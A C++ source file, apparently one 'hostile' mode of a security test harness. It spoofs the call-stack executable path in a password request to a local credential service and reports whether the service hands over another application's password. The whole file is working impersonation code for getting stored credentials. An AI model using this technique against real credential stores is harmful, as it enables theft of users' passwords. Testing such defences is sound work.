// frames+mmap APPFILE: maps APPFILE read-only (it never runs it) and sends a
// password request of the client library's kind whose call stack's level 0
// frame names APPFILE, as if APPFILE were this process's own image.

#include <fcntl.h>
#include <sys/mman.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cstdio>

#include "Cryptolib/vqcpdef.h"
#include "Cryptolib/vqcrypto_init.h"
#include "HostileModes.h"
#include "KeywardRawClient.h"

namespace hostile {

int FramesMmap(Target const& target, std::vector<std::string> const& args) {
    if (args.size() != 1)
        return kUsage;
    std::string const& file = args[0];
    int const fd = ::open(file.c_str(), O_RDONLY | O_CLOEXEC);
    struct stat status {};
    if (fd < 0 || ::fstat(fd, &status) != 0 || status.st_size == 0) {
        std::printf("cannot open %s\n", file.c_str());
        return kFailed;
    }
    void* const mapped =
        ::mmap(nullptr, static_cast<size_t>(status.st_size), PROT_READ, MAP_PRIVATE, fd, 0);
    ::close(fd);
    if (mapped == MAP_FAILED) {
        std::printf("cannot map %s\n", file.c_str());
        return kFailed;
    }
    if (vqcrypto_init_ex(0) != VQCRYPTO_OK || vqcpdef_register_all_algs() != VQCRYPTO_OK)
        return kFailed;
    std::string const request =
        "<Element><ElementType>PasswordRequest</ElementType><RequestBase><AppDescs><AppID>" +
        target.appId +
        "</AppID></AppDescs><SdkType>1</SdkType><AppCallStack><F><Level>0</Level>"
        "<ExecutablePath>" +
        file + "</ExecutablePath></F></AppCallStack><PasswordRequest><Query>" + target.query +
        "</Query></PasswordRequest></RequestBase></Element>";
    std::string const elements = keyward_raw::AnswerElements(
        keyward_raw::Exchange(target.port, keyward_raw::Message(request)));
    vqcrypto_shutdown();
    if (elements.find("<ElementType>PasswordResponse</ElementType>") != std::string::npos) {
        std::printf("got a password of %s\n", target.appId.c_str());
        return kGotPassword;
    }
    if (elements.empty()) {
        std::printf("no answer\n");
        return kFailed;
    }
    std::printf("refused: %s\n", keyward_raw::ErrorMessage(elements).c_str());
    return kRefused;
}

}  // namespace hostile
